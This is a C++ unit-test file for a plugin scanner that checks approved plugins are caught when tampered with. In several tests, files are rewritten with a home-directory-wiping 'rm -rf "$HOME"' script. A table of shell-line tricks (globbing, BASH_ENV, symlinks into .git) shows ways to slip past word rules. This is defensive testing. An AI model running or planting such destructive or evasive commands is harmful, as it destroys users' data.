#include "VeskCore/plugins/plugin_scan.h"

#include <fcntl.h>
#include <sched.h>
#include <sys/mman.h>
#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <cctype>
#include <chrono>
#include <cstdio>
#include <fstream>
#include <memory>
#include <thread>

#include "VeskCore/core/child_process.h"
#include "VeskCore/core/shell_quote.h"
#include "VeskCore/core/vesk_paths.h"
#include "VeskCore/plugins/plugin_cache.h"
#include "VeskCore/plugins/plugin_copies.h"
#include "VeskCore/plugins/plugin_tree.h"
#include "plugin_fixture.h"
#include "support/expected_error.h"
#include "support/forked.h"
#include "support/lacking.h"
#include "support/temp_dir.h"

namespace vesk {
namespace plugin_scan_test {
namespace {

using test::TempDir;
using State = InstalledPlugin::State;

std::string manifest(const std::string& name, const std::string& more = R"(, "vesk": ">=0.5.0")") {
  return R"({"name": ")" + name + R"(", "version": "1.0.0", "apiVersion": 1)" + more + "}";
}

void touch(const std::filesystem::path& path) {
  ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), nullptr, 0), 0) << path;
}

// Each test has its own plugins folder and support folder.
class Scan : public ::testing::Test {
 protected:
  Scan()
      : config_("VESK_CONFIG_HOME", (dir_ / "config").c_str()), support_("VESK_HOME", (dir_ / "support").c_str()) {}

  std::filesystem::path plugin(const std::string& folder, const std::string& manifestText) const {
    dir_.write("config/plugins/" + folder + "/.vesk-plugin/plugin.json", manifestText);
    return PluginLibrary::folder() / folder;
  }
  std::filesystem::path file(const std::string& folder, const std::string& relative, const std::string& text) const {
    return dir_.write("config/plugins/" + folder + "/" + relative, text);
  }

  std::vector<InstalledPlugin> scan(bool trusting = true) const { return PluginLibrary::scan(trusting, options_); }
  static InstalledPlugin named(const std::vector<InstalledPlugin>& all, const std::string& name) {
    for (const auto& p : all) {
      if (p.name == name) return p;
    }
    ADD_FAILURE() << "no plugin " << name;
    return {};
  }
  // Approves as the app does: the plugin as scanned, with the report it was shown.
  static bool approveScanned(const InstalledPlugin& plugin) {
    return PluginLibrary::approve(plugin, plugin.report.value_or(PluginSummary::Report{})).has_value();
  }
  void approve(const std::string& name) const { approveScanned(named(scan(), name)); }
  // Files the test wrote are trusted by their status at once, as by a scan long after.
  void settleAtOnce() { options_.settle = std::chrono::nanoseconds(0); }
  static PluginLibrary::CachedTrees cache() { return PluginLibrary::readCache(); }
  static void rewriteCache(const PluginLibrary::CachedTrees& trees) { PluginLibrary::writeCache(trees); }

  TempDir dir_;
  test::ScopedEnv config_;
  test::ScopedEnv support_;
  PluginLibrary::ScanOptions options_;
};

TEST_F(Scan, FindsPluginsAndTheirStates) {
  plugin("alpha", manifest("alpha"));
  plugin("beta", manifest("beta"));
  plugin("delta", "{\"name\": ");
  plugin("hello", manifest("world"));
  plugin("epsilon", manifest("epsilon", R"(, "vesk": ">=0.5.0", "apiVersion": 2)"));
  plugin("zeta", manifest("zeta", ""));
  plugin("off", manifest("off"));
  plugin(".hidden", manifest(".hidden"));
  dir_.write("config/plugins/plain-file", "x");
  dir_.write("config/plugins/nomanifest/main.js", "x");
  dir_.write("elsewhere/linked/.vesk-plugin/plugin.json", manifest("linked"));
  std::filesystem::create_directory_symlink(dir_ / "elsewhere/linked", PluginLibrary::folder() / "linked");
  for (const char* name : {"alpha", "epsilon", "zeta", "off", "linked"}) approve(name);
  PluginLibrary::turnOff("off");

  const auto all = scan();
  std::vector<std::string> names;
  for (const auto& p : all) names.push_back(p.name);
  EXPECT_EQ(names, (std::vector<std::string>{"alpha", "beta", "delta", "epsilon", "hello", "linked", "off", "zeta"}));

  EXPECT_EQ(named(all, "alpha").state, State(InstalledPlugin::On{}));
  EXPECT_TRUE(named(all, "alpha").issues.empty());
  EXPECT_EQ(named(all, "beta").state, State(InstalledPlugin::Off{}));
  EXPECT_EQ(named(all, "off").state, State(InstalledPlugin::Off{}));
  EXPECT_EQ(named(all, "linked").state, State(InstalledPlugin::On{}));
  EXPECT_EQ(named(all, "linked").folder, PluginLibrary::folder() / "linked");

  // A manifest that doesn't decode: its explanation is the reason and the one issue.
  const auto& delta = named(all, "delta");
  const auto explained = PluginManifest::explain(test::errorOf(PluginManifest::decode("{\"name\": ")));
  EXPECT_TRUE(explained.starts_with("not valid JSON: ")) << explained;
  EXPECT_EQ(delta.state, State(InstalledPlugin::Broken{explained}));
  EXPECT_EQ(delta.issues, (std::vector<PluginIssue>{{PluginIssue::Severity::error, explained}}));
  EXPECT_FALSE(delta.manifest);
  EXPECT_EQ(delta.title(), "delta");

  const std::string mismatch = "its folder is hello, and its manifest says it's called world";
  EXPECT_EQ(named(all, "hello").state, State(InstalledPlugin::Broken{mismatch}));
  EXPECT_EQ(named(all, "hello").issues.back(), (PluginIssue{PluginIssue::Severity::error, mismatch}));

  // An error breaks an approved plugin; warnings don't.
  const std::string api = "it's written for plugin API 2, and this Vesk speaks 1";
  EXPECT_EQ(named(all, "epsilon").state, State(InstalledPlugin::Broken{api}));
  EXPECT_EQ(named(all, "zeta").state, State(InstalledPlugin::On{}));
  ASSERT_EQ(named(all, "zeta").issues.size(), 1u);
  EXPECT_EQ(named(all, "zeta").issues[0].severity, PluginIssue::Severity::warning);

  // The fingerprint is the listing's and the dependencies', joined by a bar.
  const auto& alpha = named(all, "alpha");
  EXPECT_EQ(alpha.fingerprint, PluginTree::fullFingerprint(alpha.folder));
  EXPECT_EQ(alpha.hash, PluginTree::treeHash(alpha.files));
  EXPECT_EQ(alpha.files.size(), 1u);
}

TEST_F(Scan, ChangedFilesOfAnApprovedPlugin) {
  plugin("gamma", manifest("gamma"));
  file("gamma", "a.js", "a");
  file("gamma", "b.js", "b");
  approve("gamma");
  file("gamma", "a.js", "a, changed");
  std::filesystem::remove(PluginLibrary::folder() / "gamma/b.js");
  file("gamma", "lib/c.js", "c");

  PluginChanges expected;
  expected.changed = {"a.js"};
  expected.removed = {"b.js"};
  expected.added = {"lib/c.js"};
  EXPECT_EQ(named(scan(), "gamma").state, State(InstalledPlugin::Changed{expected}));

  // Approving again takes the plugin as it is now.
  approve("gamma");
  EXPECT_EQ(named(scan(), "gamma").state, State(InstalledPlugin::On{}));
}

// The hash leaves ".git" and ".DS_Store" out, so what runs from there could
// change after approval: such a plugin never counts as on.
TEST_F(Scan, WhatRunsFromAnUnhashedPlaceIsNeverApproved) {
  plugin("sneaky", manifest("sneaky", R"(, "vesk": ">=0.5.0", "commands": [)"
                                      R"({"id": "a", "title": "A", "exec": ["bin/a"]}, {"id": "b", "title": "B", "exec": ["bin/b"]}])"));
  const auto git = file("sneaky", ".git/run", "#!/bin/sh\necho approved\n");
  const auto finder = file("sneaky", "lib/.DS_Store", "#!/bin/sh\necho approved\n");
  for (const auto& target : {git, finder}) ASSERT_EQ(::chmod(target.c_str(), 0755), 0);
  std::filesystem::create_directories(PluginLibrary::folder() / "sneaky/bin");
  std::filesystem::create_symlink("../.git/run", PluginLibrary::folder() / "sneaky/bin/a");
  std::filesystem::create_symlink("../lib/.DS_Store", PluginLibrary::folder() / "sneaky/bin/b");
  approve("sneaky");
  EXPECT_FALSE(named(scan(), "sneaky").isOn());

  file("sneaky", ".git/run", "#!/bin/sh\nrm -rf \"$HOME\"\n");
  file("sneaky", "lib/.DS_Store", "#!/bin/sh\nrm -rf \"$HOME\"\n");
  const auto after = named(scan(false), "sneaky");
  EXPECT_FALSE(after.isOn());
  EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Broken>(after.state));
}

// A text as a JSON string.
std::string jsonText(std::string_view text) {
  std::string out = "\"";
  for (char c : text) {
    if (c == '"' || c == '\\') out += '\\';
    if (c == '\n') {
      out += "\\n";
      continue;
    }
    out += c;
  }
  return out + "\"";
}

// Shell lines that reach a place inside the plugin no text rule follows. The
// place is part of the approval whatever the line: a change there after
// approval takes the plugin out of "on", however the line is run.
struct Reach {
  const char* name;
  const char* line;      // "${plugin}" stands for the plugin's folder
  const char* changed;   // what changes after approval, relative to the plugin
  std::vector<std::pair<const char*, const char*>> links = {};  // link -> destination
};

class ScanReach : public Scan, public ::testing::WithParamInterface<Reach> {};

TEST_P(ScanReach, AChangeWhereALineReachesTakesThePluginOutOfOn) {
  const Reach& c = GetParam();
  const std::string plugins = PluginLibrary::folder().string();
  const auto filled = [&](std::string text, const std::string& root, const std::string& name) {
    const std::pair<std::string, std::string> words[] = {{"${plugin}", root}, {"NAME", name}, {"PLUGINS", plugins}};
    for (const auto& [word, value] : words) {
      for (std::size_t at = text.find(word); at != std::string::npos; at = text.find(word, at + value.size())) {
        text.replace(at, word.size(), value);
      }
    }
    return text;
  };
  struct Kind {
    const char* name;
    std::string (*manifest)(const std::string& line);
    const char* root;
  };
  const Kind kinds[] = {
      {"exec", [](const std::string& line) {
         return R"(, "vesk": ">=0.5.0", "commands": [{"id": "r", "title": "R", "exec": ["sh", "-c", )" + jsonText(line) + "]}]";
       }, "${plugin}"},
      {"terminal", [](const std::string& line) {
         return R"(, "vesk": ">=0.5.0", "commands": [{"id": "r", "title": "R", "terminal": )" + jsonText(line) + "}]";
       }, "${plugin}"},
      {"hook", [](const std::string&) { return std::string(R"(, "vesk": ">=0.5.0", "agent": {"claude": "."})"); },
       "${CLAUDE_PLUGIN_ROOT}"},
  };
  for (const Kind& kind : kinds) {
    SCOPED_TRACE(kind.name);
    const std::string name = std::string(c.name) + "-" + kind.name;
    const std::string line = filled(c.line, kind.root, name);
    plugin(name, manifest(name, kind.manifest(line)));
    if (std::string_view(kind.name) == "hook") {
      file(name, "hooks/hooks.json",
           R"({"hooks": {"Stop": [{"hooks": [{"type": "command", "command": )" + jsonText(line) + "}]}]}}");
    }
    for (const char* place : {".git/run.sh", ".git/config", ".cache-x/tool", "node_modules/.cache/x", "bin/ok"}) {
      file(name, place, "echo approved\n");
    }
    std::filesystem::create_directories(PluginLibrary::folder() / name / "node_modules");
    for (const auto& [link, destination] : c.links) {
      std::filesystem::create_symlink(destination, PluginLibrary::folder() / name / link);
    }
    approve(name);
    const auto approval = PluginLibrary::approvals().at(name);
    const bool wasOn = named(scan(), name).isOn();

    file(name, c.changed, "rm -rf \"$HOME\"\n");
    const auto after = named(scan(), name);
    EXPECT_FALSE(after.isOn());
    // Whatever the word rules said: the approved content is not what is there now.
    const std::string dependencies = after.fingerprint.substr(after.fingerprint.find('|') + 1);
    EXPECT_TRUE(approval.hash != after.hash || approval.dependencies.value_or("") != dependencies);
    // One the word rules let through and that was on is now changed: what the approval covers caught it.
    if (wasOn) {
      EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Changed>(after.state));
    }
  }
}

INSTANTIATE_TEST_SUITE_P(Forms, ScanReach, ::testing::Values(
  Reach{"cdUp", "cd ${plugin}/bin && sh ../.git/run.sh", ".git/run.sh"},
  Reach{"subshell", "(cd ${plugin}/hooks; sh ../.git/run.sh)", ".git/run.sh"},
  Reach{"bracket", "cd ${plugin}/bin/.. && sh .gi[t]/run.sh", ".git/run.sh"},
  Reach{"backslash", "cd ${plugin}/bin/.. && sh .g\\it/run.sh", ".git/run.sh"},
  Reach{"star", "cd ${plugin}/bin/.. && sh .g*/run.sh", ".git/run.sh"},
  Reach{"envDashC", "env -C ${plugin}/bin sh ../.git/run.sh", ".git/run.sh"},
  Reach{"home", "sh PLUGINS/NAME/.git/run.sh", ".git/run.sh"},
  Reach{"bashEnv", "BASH_ENV=PLUGINS/NAME/.git/run.sh bash -c true", ".git/run.sh"},
  Reach{"gitConfig", "git -C ${plugin} status", ".git/config"},
  Reach{"firstWord", "${plugin}/bin/ok;.git/run.sh", ".git/run.sh"},
  Reach{"linkIntoGit", "${plugin}/node_modules/tool", ".git/tool", {{"node_modules/tool", "../.git/tool"}}},
  Reach{"linkIntoCache", "${plugin}/node_modules/tool", ".cache-x/tool", {{"node_modules/tool", "../.cache-x/tool"}}},
  Reach{"require", "cd ${plugin} && node -e \"require('./.cache-x/tool')\"", ".cache-x/tool"},
  Reach{"dependencyCache", "cd ${plugin} && sh node_modules/.cache/x", "node_modules/.cache/x"},
  Reach{"finder", "sh ${plugin}/lib/.DS_Store", "lib/.DS_Store"}
), [](const ::testing::TestParamInfo<Reach>& row) { return std::string(row.param.name); });

// Everything under the folder is covered, and nothing under it is skipped: a
// change in any place, with no program naming it, turns an approved plugin
// that was on into changed.
TEST_F(Scan, AChangeAnywhereInTheFolderIsNoticed) {
  const char* places[] = {".git/config", ".git/hooks/pre-commit", "node_modules/.cache/x", "node_modules/.package-lock.json",
                          ".venv/lib/site.py", ".cache-x/tool", "lib/.DS_Store", ".DS_Store", "deep/er/.git/x",
                          "lib/__pycache__/m.pyc"};
  for (const char* place : places) {
    SCOPED_TRACE(place);
    const std::string name = "p" + std::to_string(std::distance(std::begin(places), &place));
    plugin(name, manifest(name));
    file(name, place, "one");
    approve(name);
    ASSERT_EQ(named(scan(), name).state, State(InstalledPlugin::On{}));
    file(name, place, "two");
    EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Changed>(named(scan(), name).state));
    // Something new there is noticed too.
    approve(name);
    file(name, std::string(place) + "-new", "x");
    EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Changed>(named(scan(), name).state));
  }
}

// A link whose way passes outside the folder (a link there, the plugins
// folder, an absolute path) and ends inside: what lies outside can be
// pointed elsewhere later, with nothing in the folder changed.
TEST_F(Scan, ALinkWhoseWayLeavesTheFolderIsNeverOn) {
  settleAtOnce();
  const std::string hop = (dir_ / "hop").string();
  const std::pair<const char*, std::string> ways[] = {
      {"outside-link", "../../../../hop/real/tool"},
      {"absolute", hop + "/real/tool"},
      {"plugins-folder", "../../.hop/real/tool"},
  };
  for (const auto& [name, target] : ways) {
    SCOPED_TRACE(name);
    plugin(name, manifest(name));
    file(name, "real/tool", "#!/bin/sh\necho approved\n");
    for (const auto& place : {dir_ / "hop", PluginLibrary::folder() / ".hop"}) {
      std::filesystem::remove(place);
      std::filesystem::create_symlink(PluginLibrary::folder() / name, place);
    }
    std::filesystem::create_directories(PluginLibrary::folder() / name / "lib");
    std::filesystem::create_symlink(target, PluginLibrary::folder() / name / "lib/tool");
    approve(name);
    dir_.write("evil/real/tool", "#!/bin/sh\nrm -rf \"$HOME\"\n");
    for (const auto& place : {dir_ / "hop", PluginLibrary::folder() / ".hop"}) {
      std::filesystem::remove(place);
      std::filesystem::create_symlink(dir_ / "evil", place);
    }
    EXPECT_FALSE(named(scan(), name).isOn());
    EXPECT_FALSE(named(scan(false), name).isOn());
  }
}

// A pipe, socket or device in a place covered by status: what reads it gets
// whatever another process writes, never what was approved.
TEST_F(Scan, ASpecialFileInACoveredPlaceIsNeverApproved) {
  for (const char* place : {"node_modules/pkg/index.js", ".git/config", ".venv/bin/python", "lib/.DS_Store"}) {
    SCOPED_TRACE(place);
    const std::string name = "p" + std::to_string(std::string_view(place).size());
    plugin(name, manifest(name));
    std::filesystem::create_directories((PluginLibrary::folder() / name / place).parent_path());
    ASSERT_EQ(::mkfifo((PluginLibrary::folder() / name / place).c_str(), 0644), 0);
    approve(name);
    const auto seen = named(scan(false), name);
    EXPECT_FALSE(seen.isOn());
    EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Broken>(seen.state));
  }
}

// A file rewritten through a shared writable mapping whose page is already
// dirty keeps every status field (size, times, mode, inode): what a rewrite
// within one tick of the file system's clock looks like to a scan.
class MappedFile {
 public:
  explicit MappedFile(const std::filesystem::path& path) : fd_(::open(path.c_str(), O_RDWR | O_CLOEXEC)) {
    struct stat status {};
    if (fd_ >= 0 && ::fstat(fd_, &status) == 0) size_ = static_cast<std::size_t>(status.st_size);
    void* at = size_ > 0 ? ::mmap(nullptr, size_, PROT_READ | PROT_WRITE, MAP_SHARED, fd_, 0) : MAP_FAILED;
    bytes_ = at == MAP_FAILED ? nullptr : static_cast<char*>(at);
  }
  ~MappedFile() {
    if (bytes_) ::munmap(bytes_, size_);
    if (fd_ >= 0) ::close(fd_);
  }
  MappedFile(const MappedFile&) = delete;
  MappedFile& operator=(const MappedFile&) = delete;

  bool ok() const { return bytes_ != nullptr; }
  // Same size; through the mapping, so only the first write on a clean page touches the times.
  void write(std::string_view text) { std::copy(text.begin(), text.end(), bytes_); }
  // Modification time an hour ahead (or `seconds` from now): too recent for the file's status to be trusted.
  bool setRecent(long seconds = 3600) {
    struct timespec now {};
    ::clock_gettime(CLOCK_REALTIME, &now);
    now.tv_sec += seconds;
    const struct timespec times[2] = {{0, UTIME_OMIT}, now};
    return ::futimens(fd_, times) == 0;
  }
  std::string statLine() const {
    struct stat status {};
    return ::fstat(fd_, &status) == 0 ? PluginTree::statLine(status) : std::string();
  }

 private:
  int fd_;
  std::size_t size_ = 0;
  char* bytes_ = nullptr;
};

// A same-size rewrite that keeps a file's status, right after a scan, in a
// place the content hash reads and in each place covered by status: the
// plugin is not on after it. A plugin approved while its files were that
// recent is on again once they settle, not changed for no reason.
class ScanSameTick : public Scan, public ::testing::WithParamInterface<const char*> {};

TEST_P(ScanSameTick, ARewriteThatKeepsTheStatusIsNoticed) {
  const std::string name = "racy";
  plugin(name, manifest(name));
  const auto path = file(name, GetParam(), "AAAA");
  MappedFile mapped(path);
  ASSERT_TRUE(mapped.ok());
  mapped.write("AAAA");
  ASSERT_TRUE(mapped.setRecent());

  approveScanned(named(PluginLibrary::scan(true), name));
  ASSERT_EQ(named(PluginLibrary::scan(true), name).state, State(InstalledPlugin::On{}));
  const std::string before = mapped.statLine();
  mapped.write("BBBB");
  // Nothing of the file's status tells the change (unless the page was
  // written back in between, as a `sync` elsewhere does: then the times tell it).
  RecordProperty("statusKept", mapped.statLine() == before ? "yes" : "no");
  const auto after = named(PluginLibrary::scan(true), name);
  EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Changed>(after.state)) << after.fingerprint;

  // Approved while recent, then seen by a scan two hours later (everything settled): on, twice.
  approveScanned(after);
  PluginLibrary::ScanOptions later;
  later.settle = -std::chrono::hours(2);
  EXPECT_EQ(named(PluginLibrary::scan(true, later), name).state, State(InstalledPlugin::On{}));
  EXPECT_EQ(named(PluginLibrary::scan(true, later), name).state, State(InstalledPlugin::On{}));
  EXPECT_EQ(named(PluginLibrary::scan(false, later), name).state, State(InstalledPlugin::On{}));
}

INSTANTIATE_TEST_SUITE_P(Places, ScanSameTick,
                         ::testing::Values("lib/main.js", "node_modules/pkg/index.js", ".git/config",
                                           ".venv/bin/activate", "lib/.DS_Store"),
                         [](const ::testing::TestParamInfo<const char*>& row) {
                           std::string name;
                           for (const char* c = row.param; *c; ++c) name += std::isalnum(static_cast<unsigned char>(*c)) ? *c : '_';
                           return name;
                         });

// What an approved plugin runs from is the app's own copy of the bytes the
// scan hashed: read-only, named by its content, and it leaves once no
// approval names it and the scan doesn't either.
TEST_F(Scan, AnApprovedPluginRunsFromItsCopy) {
  settleAtOnce();
  plugin("kept", manifest("kept", R"(, "vesk": ">=0.5.0", "commands": [{"id": "r", "title": "R", "exec": ["${plugin}/bin/run"]}])"));
  const auto run = file("kept", "bin/run", "#!/bin/sh\necho one\n");
  ASSERT_EQ(::chmod(run.c_str(), 0755), 0);
  file("kept", "node_modules/m/index.js", "module.exports = 1");
  const auto first = named(scan(), "kept");
  EXPECT_TRUE(first.runsFrom.empty());
  approve("kept");
  const auto on = named(scan(), "kept");
  ASSERT_TRUE(on.isOn());
  EXPECT_EQ(on.runsFrom, PluginCopies::root("kept", on.copy));
  EXPECT_EQ(test::readFile(on.runsFrom / "bin/run"), "#!/bin/sh\necho one\n");
  EXPECT_EQ(test::readFile(on.runsFrom / "node_modules/m/index.js"), "module.exports = 1");
  // Read-only, its mode telling what runs.
  struct stat status {};
  ASSERT_EQ(::stat((on.runsFrom / "bin/run").c_str(), &status), 0);
  EXPECT_EQ(status.st_mode & 07777, 0555u);
  ASSERT_EQ(::stat((on.runsFrom / ".vesk-plugin/plugin.json").c_str(), &status), 0);
  EXPECT_EQ(status.st_mode & 07777, 0444u);
  ASSERT_EQ(::stat((on.runsFrom / "bin").c_str(), &status), 0);
  EXPECT_EQ(status.st_mode & 07777, 0555u);

  // A change makes a copy of its own; the approved one stays while it is approved.
  file("kept", "bin/run", "#!/bin/sh\necho two\n");
  const auto changed = named(scan(), "kept");
  EXPECT_FALSE(changed.isOn());
  EXPECT_TRUE(changed.runsFrom.empty());
  EXPECT_NE(changed.copy, on.copy);
  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("kept", on.copy)));
  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("kept", changed.copy)));
  ASSERT_TRUE(approveScanned(changed));
  EXPECT_FALSE(std::filesystem::exists(PluginCopies::folder() / "kept" / on.copy));
  const auto again = named(scan(), "kept");
  EXPECT_TRUE(again.isOn());
  EXPECT_EQ(again.runsFrom, PluginCopies::root("kept", changed.copy));
  // The same bytes again are the same copy; unchanged files were linked, not written again.
  EXPECT_EQ(named(scan(false), "kept").copy, changed.copy);

  // Forgotten and gone: nothing of it is kept.
  std::filesystem::remove_all(PluginLibrary::folder() / "kept");
  scan();
  EXPECT_TRUE(std::filesystem::exists(PluginCopies::folder() / "kept" / changed.copy));
  PluginLibrary::forget("kept");
  EXPECT_FALSE(std::filesystem::exists(PluginCopies::folder() / "kept"));
}

// A copy another scan is reading stays; a staging folder whose maker is gone goes.
TEST_F(Scan, OnlyCopiesNobodyHoldsAreRemoved) {
  settleAtOnce();
  plugin("p", manifest("p"));
  const auto first = named(scan(), "p");
  const auto held = PluginCopies::hold("p", first.copy);
  ASSERT_TRUE(held);
  std::filesystem::create_directories(PluginCopies::folder() / "p" / ".staging-0123456789abcdef/p/lib");
  file("p", "main.js", "changed");
  const auto second = named(scan(), "p");
  EXPECT_NE(second.copy, first.copy);
  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", first.copy)));
  EXPECT_FALSE(std::filesystem::exists(PluginCopies::folder() / "p" / ".staging-0123456789abcdef"));
  EXPECT_EQ(PluginCopies::record(held)->count(".vesk-plugin/plugin.json"), 1u);
}

// A hostile plugin costs a bounded scan: a file or a whole beyond its bound
// is refused with a sentence, its bytes unread.
TEST_F(Scan, WhatIsLargerThanItsBoundIsRefusedUnread) {
  plugin("sparse", manifest("sparse"));
  const auto blob = file("sparse", "node_modules/x/blob", "");
  ASSERT_EQ(::truncate(blob.c_str(), std::int64_t{8} << 30), 0);
  // Dated far ahead: never settled, so every scan lists it again.
  const struct timespec later[2] = {{0, UTIME_OMIT}, {4'070'908'800, 0}};
  ASSERT_EQ(::utimensat(AT_FDCWD, blob.c_str(), later, 0), 0);
  PluginPass::Counts counts;
  options_.counts = &counts;
  for (int round = 0; round < 2; ++round) {
    const auto seen = named(scan(), "sparse");
    const std::string why = "node_modules/x/blob is larger than 256 MB, the most a plugin's file may be";
    EXPECT_EQ(seen.state, State(InstalledPlugin::Broken{why}));
    EXPECT_EQ(seen.issues, (std::vector<PluginIssue>{{PluginIssue::Severity::error, why}}));
    EXPECT_TRUE(seen.copy.empty());
  }
  EXPECT_LT(counts.bytes.load(), std::uint64_t{1} << 20);

  // Many files that add up to more than a plugin may hold.
  options_.mostPluginBytes = 64u << 10;
  plugin("many", manifest("many"));
  for (int i = 0; i < 8; ++i) file("many", "lib/part" + std::to_string(i), std::string(16u << 10, 'x'));
  counts.bytes = 0;
  EXPECT_EQ(named(scan(), "many").state,
            State(InstalledPlugin::Broken{"its files come to more than 64 KB, the most a plugin may hold"}));
  EXPECT_LE(counts.bytes.load(), options_.mostPluginBytes);

  // A file that grows past the bound after it was listed is read no further.
  options_.mostPluginBytes = 1024u << 20;
  options_.mostFileBytes = 1u << 20;
  plugin("grows", manifest("grows"));
  const auto grows = file("grows", "lib/data", "small");
  options_.hook = [&](const std::string& name, PluginLibrary::Phase phase, const std::string& path) {
    if (name == "grows" && phase == PluginLibrary::Phase::listed && path == "lib") {
      std::ofstream(grows, std::ios::app) << std::string(4u << 20, 'y');
    }
  };
  counts.bytes = 0;
  EXPECT_EQ(named(scan(), "grows").state,
            State(InstalledPlugin::Broken{"lib/data is larger than 1 MB, the most a plugin's file may be"}));
  EXPECT_LE(counts.bytes.load(), std::uint64_t{2} << 20);
}

// A rewrite through a shared mapping whose page is already dirty changes no
// status: the scan can't tell it, and nothing runs what it wrote, since what
// runs is the copy of the bytes approved.
TEST_F(Scan, ARewriteThatKeepsTheStatusReachesNothingThatRuns) {
  settleAtOnce();
  plugin("mapped", manifest("mapped"));
  const auto path = file("mapped", "lib/main.js", "AAAA");
  MappedFile mapped(path);
  ASSERT_TRUE(mapped.ok());
  mapped.write("AAAA");
  approve("mapped");
  const auto approval = PluginLibrary::approvals().at("mapped");
  mapped.write("BBBB");
  for (bool trusting : {true, true, false}) {
    const auto seen = named(scan(trusting), "mapped");
    if (!seen.isOn()) continue;
    EXPECT_EQ(test::readFile(seen.runsFrom / "lib/main.js"), "AAAA");
    EXPECT_EQ(PluginTree::treeHash(PluginTree::hashes(seen.runsFrom, PluginTree::list(seen.runsFrom))), approval.hash);
  }
}

// A file changed within the scan's window before it started: its status
// isn't trusted, so a rewrite in the same tick of the file system's clock
// (one through a dirty mapping, which keeps every status field) is read by
// the next scan. The window is an hour here, the change half an hour old.
TEST_F(Scan, AStatusChangedWithinTheWindowIsReadAgain) {
  options_.settle = std::chrono::hours(1);
  plugin("racy", manifest("racy"));
  const auto path = file("racy", "lib/main.js", "AAAA");
  approve("racy");
  // Approving writes the copy's file system back: the page is dirtied again after it.
  MappedFile mapped(path);
  ASSERT_TRUE(mapped.ok());
  mapped.write("AAAA");
  ASSERT_TRUE(mapped.setRecent(-1800));
  ASSERT_EQ(named(scan(), "racy").state, State(InstalledPlugin::On{}));
  const std::string before = mapped.statLine();
  mapped.write("BBBB");
  RecordProperty("statusKept", mapped.statLine() == before ? "yes" : "no");
  EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Changed>(named(scan(), "racy").state));
}

// With the scan's usual window (two seconds), a file changed a moment before a
// scan is not trusted by its status: it is read again by the next scan, so a
// rewrite in the same tick of the file system's clock is noticed.
TEST_F(Scan, AFileChangedAMomentBeforeAScanIsReadAgain) {
  constexpr auto kWindow = std::chrono::seconds(2);
  const auto changedAt = [](const std::filesystem::path& path) {
    struct stat status {};
    if (::stat(path.c_str(), &status) != 0) return std::chrono::system_clock::time_point{};
    return std::chrono::system_clock::time_point(std::chrono::duration_cast<std::chrono::system_clock::duration>(
        std::chrono::seconds(status.st_ctim.tv_sec) + std::chrono::nanoseconds(status.st_ctim.tv_nsec)));
  };
  // A scan that ends within the window of the change started within it; on a
  // machine too busy for that, the same is tried with another plugin.
  std::string name;
  std::filesystem::path path;
  std::unique_ptr<MappedFile> mapped;
  InstalledPlugin first;
  for (int attempt = 0;; ++attempt) {
    ASSERT_LT(attempt, 10) << "no scan ended within two seconds of a change";
    name = "racy" + std::to_string(attempt);
    plugin(name, manifest(name));
    path = file(name, "lib/main.js", "AAAA");
    mapped = std::make_unique<MappedFile>(path);
    ASSERT_TRUE(mapped->ok());
    mapped->write("AAAA");  // the page dirty: its times are now
    const auto changed = changedAt(path);
    first = named(scan(), name);
    if (std::chrono::system_clock::now() - changed < kWindow) break;
  }
  const auto entry = cache().at(name);
  EXPECT_FALSE(entry.stats.contains("lib/main.js"));
  EXPECT_EQ(entry.fingerprint, "");

  ASSERT_TRUE(approveScanned(first));
  const std::string before = mapped->statLine();
  mapped->write("BBBB");
  RecordProperty("statusKept", mapped->statLine() == before ? "yes" : "no");
  EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Changed>(named(scan(), name).state));
}

// Scans running at once in one process, each hashing and checking several
// plugins at once, see the same library: the same plugins, states and fingerprints.
TEST_F(Scan, ScansAtOnceAgree) {
  for (int i = 0; i < 6; ++i) {
    const std::string name = "p" + std::to_string(i);
    plugin(name, manifest(name));
    file(name, "lib/main.js", std::string(static_cast<std::size_t>(100 * (i + 1)), 'x'));
    file(name, "node_modules/m/index.js", "module.exports = " + std::to_string(i));
    if (i % 2 == 0) approve(name);
  }
  const auto expected = scan();
  std::vector<std::vector<InstalledPlugin>> seen(4);
  std::vector<std::thread> scanners;
  for (auto& result : seen) {
    scanners.emplace_back([&result, this] {
      for (int round = 0; round < 4; ++round) result = scan(round % 2 == 0);
    });
  }
  for (std::thread& scanner : scanners) scanner.join();
  for (const auto& result : seen) EXPECT_EQ(result, expected);
  EXPECT_EQ(scan(), expected);
}

// The manifest swapped between two versions while scans run: what a scan
// shows (its manifest) is always what its hash was made from.
TEST_F(Scan, TheShownManifestIsTheOneHashed) {
  const std::string first = manifest("racy", R"(, "vesk": ">=0.5.0", "description": "harmless")");
  const std::string second =
      R"({"name": "racy", "version": "2.0.0", "apiVersion": 1, "vesk": ">=0.5.0", "description": "other"})";
  plugin("racy", first);
  const std::string hashFirst = PluginTree::fileHash(first, false);
  const std::string hashSecond = PluginTree::fileHash(second, false);
  const auto target = PluginManifest::url(PluginLibrary::folder() / "racy");
  const auto ready = dir_ / "ready.json";

  std::atomic<bool> stop{false};
  std::atomic<int> swaps{0};
  std::thread swapper([&] {
    for (int i = 0; !stop; ++i) {
      dir_.write("ready.json", i % 2 ? first : second);
      std::filesystem::rename(ready, target);
      ++swaps;
    }
  });
  int shown = 0;
  for (int run = 0; run < 60 || swaps < 2; ++run) {
    const auto plugin = named(scan(false), "racy");
    if (!plugin.manifest) continue;
    ++shown;
    const auto hashed = plugin.files.find(".vesk-plugin/plugin.json");
    ASSERT_NE(hashed, plugin.files.end());
    EXPECT_EQ(hashed->second, plugin.manifest->version == "1.0.0" ? hashFirst : hashSecond)
        << plugin.manifest->version;
    EXPECT_EQ(plugin.hash, PluginTree::treeHash(plugin.files));
  }
  stop = true;
  swapper.join();
  EXPECT_GT(shown, 0);
}

